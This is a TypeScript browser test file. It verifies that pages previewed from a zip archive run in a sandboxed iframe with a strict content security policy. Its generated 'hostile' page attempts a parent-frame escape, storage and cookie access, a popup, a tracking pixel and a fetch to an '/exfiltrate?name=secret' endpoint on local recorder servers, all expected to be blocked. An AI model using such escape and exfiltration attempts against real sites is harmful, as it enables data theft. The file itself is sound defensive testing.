/*
 * Checks that a page previewed from an archive can run scripts but reach nothing outside its
 * frame. The first test zips a page that attempts each way out and reports the results in its own
 * text, then compares that report with the requests two local servers recorded. The second test
 * reads the response headers that impose these limits, on the frame page and on the site's own
 * page.
 */
import { createServer, type Server } from "node:http";
import { ExtractScreen, expect, test } from "./extract-support";
import { PreviewDialog, zip } from "./preview-support";

/** A loopback server that records every request it gets. */
async function recorder(): Promise<{ origin: string; hits: string[]; server: Server }> {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    // The open CORS header lets a fetch that gets through succeed. Without it the page would
    // report "blocked" even though its request had reached the server.
    res.writeHead(200, { "access-control-allow-origin": "*" });
    res.end("reached");
  });
  // Port 0 lets the system choose a free port, which is known only once the server is listening.
  await new Promise<void>((done) => server.listen(0, "127.0.0.1", done));
  const port = (server.address() as { port: number }).port;
  return { origin: `http://127.0.0.1:${port}`, hits, server };
}

// A previewed page that tries everything a hostile page would, and writes down what happened.
function hostilePage(fetchOrigin: string, pixelOrigin: string): string {
  // The three addresses in the static markup are the ones the dialog counts as removed; the
  // picture made by the script exists only at run time and is not among them. An attempt that
  // throws is noted as blocked, so the later ones still run. The text stays "waiting" until both
  // fetch and picture have settled, which makes the final report complete and its order fixed.
  return `<!doctype html><html><head><title>hostile</title>
<link rel="stylesheet" href="${pixelOrigin}/sheet.css">
<script src="${pixelOrigin}/lib.js"></script></head>
<body><img src="${pixelOrigin}/static-pixel.png" alt=""><p id="out">waiting</p>
<script>
const out = [];
const note = (what, ok) => out.push(what + ":" + (ok ? "reached" : "blocked"));
try { note("parent", !!parent.document.body); } catch { note("parent", false); }
try { localStorage.setItem("k", "v"); note("storage", true); } catch { note("storage", false); }
note("popup", window.open("${pixelOrigin}/popup") !== null);
try { note("cookie", document.cookie !== undefined && (document.cookie = "a=b", document.cookie.includes("a=b"))); } catch { note("cookie", false); }
note("origin", self.origin !== "null");
const img = new Image();
const pixel = new Promise((done) => { img.onload = () => done(true); img.onerror = () => done(false); });
img.src = "${pixelOrigin}/tracking-pixel.png";
document.body.append(img);
Promise.all([
  fetch("${fetchOrigin}/exfiltrate?name=secret").then(() => true, () => false),
  pixel,
]).then(([fetched, loaded]) => {
  note("fetch", fetched);
  note("pixel", loaded);
  document.getElementById("out").textContent = out.join(" ");
});
</script></body></html>`;
}

test.describe("a previewed page", () => {
  test("runs its scripts in a frame with no way out: no parent, storage, network or pixel", async ({
    page,
    privacy,
  }) => {
    const fetchTarget = await recorder();
    const pixelTarget = await recorder();
    try {
      // The browser reports the page's attempts, which the policy refuses before they leave:
      // what the two servers received proves that nothing arrived.
      privacy.allowOrigin(fetchTarget.origin);
      privacy.allowOrigin(pixelTarget.origin);
      const screen = new ExtractScreen(page, privacy);
      await screen.goto();
      // Has to follow goto(), since storage belongs to the loaded origin. Finding the value
      // unchanged at the end shows that the frame did not touch the site's storage.
      await page.evaluate(() => localStorage.setItem("app-only", "kept"));
      await screen.open(
        "hostile-site.zip",
        zip({ "index.html": hostilePage(fetchTarget.origin, pixelTarget.origin) }),
        ["index.html"],
      );
      await screen.button("previewSite").click();
      const preview = new PreviewDialog(screen);
      const frameElement = preview.dialog.locator("iframe");
      // The exact value matters. Without allow-same-origin the frame gets an opaque origin, which
      // reads as "null" and is denied the parent, storage and cookies; without allow-popups,
      // window.open returns null.
      await expect(frameElement).toHaveAttribute("sandbox", "allow-scripts");
      const frame = await preview.frame();
      await expect(frame.locator("#out")).toHaveText(
        "parent:blocked storage:blocked popup:blocked cookie:blocked origin:blocked fetch:blocked pixel:blocked",
      );
      // The stylesheet, the script and the picture the page names were taken out and counted.
      await expect(preview.dialog.getByTestId("remote-blocked")).toHaveText(
        preview.t("remoteBlocked", { count: 3 }),
      );
      expect(fetchTarget.hits).toEqual([]);
      // The picture's own report is not enough here: the server answers with plain text, so the
      // image would fail to load even if its request had arrived. Only the empty list proves that
      // it did not.
      expect(pixelTarget.hits).toEqual([]);
      expect(await page.evaluate(() => localStorage.getItem("app-only"))).toBe("kept");
    } finally {
      fetchTarget.server.close();
      pixelTarget.server.close();
    }
  });

  test("the frame page carries the previews' policy and only the site may frame it", async ({
    page,
    request,
  }) => {
    const sitePage = await page.goto("/en/");
    const frame = await request.get("/preview-frame.html");
    expect(frame.status()).toBe(200);
    const headers = frame.headers();
    const policy = headers["content-security-policy"] ?? "";
    for (const directive of [
      "default-src 'none'",
      "connect-src 'none'",
      "img-src data: blob:",
      "font-src data: blob:",
      "media-src data: blob:",
      "frame-src data: blob:",
      "form-action 'none'",
      "frame-ancestors 'self'",
    ]) {
      expect(policy).toContain(directive);
    }
    expect(headers["x-frame-options"]).toBe("SAMEORIGIN");
    // The site's own pages may frame their own origin and blob: viewers, and are never framed.
    const site = (await sitePage?.allHeaders())?.["content-security-policy"] ?? "";
    // The closing semicolon pins the end of the directive, so adding another frame source makes
    // this fail.
    expect(site).toContain("frame-src 'self' blob:;");
    expect(site).toContain("frame-ancestors 'none'");
  });
});
